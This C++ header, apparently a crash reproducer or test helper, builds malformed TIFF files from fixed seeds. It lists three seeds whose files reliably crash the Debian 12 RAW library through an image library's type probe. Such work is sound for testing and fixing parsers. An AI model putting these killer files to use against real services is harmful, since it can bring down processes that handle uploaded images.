#pragma once
// Small little-endian TIFF-shaped files of the kind that makes the RAW
// library read past its buffers while it walks the directory (Make "Canon",
// a DNGVersion and a few more camera and DNG tags of random types, counts
// and offsets). The image library's type probe hands every TIFF-shaped file
// to the RAW library, so such a file kills the process that probes it.
// Deterministic: one 64-bit seed gives one file, in every build.

#include <array>
#include <cstdint>
#include <string>
#include <vector>

namespace rawcrasher {

// splitmix64: a fixed sequence for a seed, unlike the standard engines'
// distributions, which differ between standard libraries.
struct SRandom {
  std::uint64_t state;
  std::uint64_t Next() {
    std::uint64_t z = (state += 0x9E3779B97F4A7C15ull);
    z = (z ^ (z >> 30)) * 0xBF58476D1CE4E5B9ull;
    z = (z ^ (z >> 27)) * 0x94D049BB133111EBull;
    return z ^ (z >> 31);
  }
  std::uint32_t Below(std::uint32_t n) { return std::uint32_t(Next() % n); }
};

// Tags the RAW library's directory walk reads for Canon and DNG files.
inline constexpr std::array<std::uint16_t, 48> kTags = {
    0x00fe, 0x0100, 0x0101, 0x0102, 0x0103, 0x0106, 0x0111, 0x0112, 0x0115, 0x0116, 0x0117, 0x011c,
    0x0142, 0x0143, 0x0144, 0x0145, 0x014a, 0x0201, 0x0202, 0x828d, 0x828e, 0x8769, 0x927c, 0xc5d8,
    0xc5d9, 0xc5e0, 0xc613, 0xc614, 0xc618, 0xc619, 0xc61a, 0xc61b, 0xc61c, 0xc61d, 0xc61e, 0xc61f,
    0xc620, 0xc621, 0xc622, 0xc623, 0xc627, 0xc628, 0xc62f, 0xc634, 0xc65a, 0xc68d, 0xc740, 0xc741};

// The candidate file of `seed`.
inline std::vector<unsigned char> Candidate(std::uint64_t seed) {
  SRandom r{seed};
  const std::uint32_t length = 256 + r.Below(1800);
  std::vector<unsigned char> b(length);
  for (auto& c : b) c = static_cast<unsigned char>(r.Next());
  auto put16 = [&](std::uint32_t at, std::uint32_t v) {
    b[at] = static_cast<unsigned char>(v), b[at + 1] = static_cast<unsigned char>(v >> 8);
  };
  auto put32 = [&](std::uint32_t at, std::uint32_t v) { put16(at, v & 0xFFFF), put16(at + 2, v >> 16); };
  const std::string header("II\x2a\0\x08\0\0\0", 8);
  for (std::uint32_t i = 0; i < 8; ++i) b[i] = static_cast<unsigned char>(header[i]);

  struct SEntry {
    std::uint16_t tag, type;
    std::uint32_t count, value;
  };
  std::vector<SEntry> entries;
  const std::uint32_t extra = 3 + r.Below(10);
  const std::uint32_t directoryEnd = 8 + 2 + (extra + 2) * 12 + 4;
  const std::uint32_t make = directoryEnd + r.Below(length - directoryEnd - 8);
  const std::string canon("Canon", 6);
  for (std::uint32_t i = 0; i < 6; ++i) b[make + i] = static_cast<unsigned char>(canon[i]);
  entries.push_back({0x010f, 2, 6, make});
  entries.push_back({0xc612, 1, 4, 0x00000401u});
  for (std::uint32_t i = 0; i < extra; ++i) {
    SEntry e{kTags[r.Below(kTags.size())], std::uint16_t(1 + r.Below(12)), 0, 0};
    switch (r.Below(4)) {
      case 0: e.count = 1; break;
      case 1: e.count = 1 + r.Below(8); break;
      case 2: e.count = r.Below(length); break;
      default: e.count = std::uint32_t(r.Next()); break;
    }
    e.value = r.Below(2) != 0u ? r.Below(length) : std::uint32_t(r.Next());
    entries.push_back(e);
  }
  // Tag order, as a directory keeps it (stable for equal tags).
  for (std::size_t i = 1; i < entries.size(); ++i)
    for (std::size_t j = i; j > 0 && entries[j - 1].tag > entries[j].tag; --j)
      std::swap(entries[j - 1], entries[j]);
  put16(8, std::uint32_t(entries.size()));
  std::uint32_t at = 10;
  for (const SEntry& e : entries) {
    put16(at, e.tag), put16(at + 2, e.type), put32(at + 4, e.count), put32(at + 8, e.value);
    at += 12;
  }
  put32(at, 0);
  return b;
}

// Seeds whose files kill the RAW library of Debian 12 (0.20) in its
// directory walk, reached from the image library's type probe: SIGSEGV,
// every time. Found by forking a child per candidate among the first
// 38,000 seeds (3 of them).
inline constexpr std::array<std::uint64_t, 3> kKillerSeeds = {19800, 2850, 28422};

// The killer file of that index (0 to 2), 329, 1,985 and 944 bytes.
inline std::vector<unsigned char> KillerFile(std::size_t index) { return Candidate(kKillerSeeds.at(index)); }

}  // namespace rawcrasher
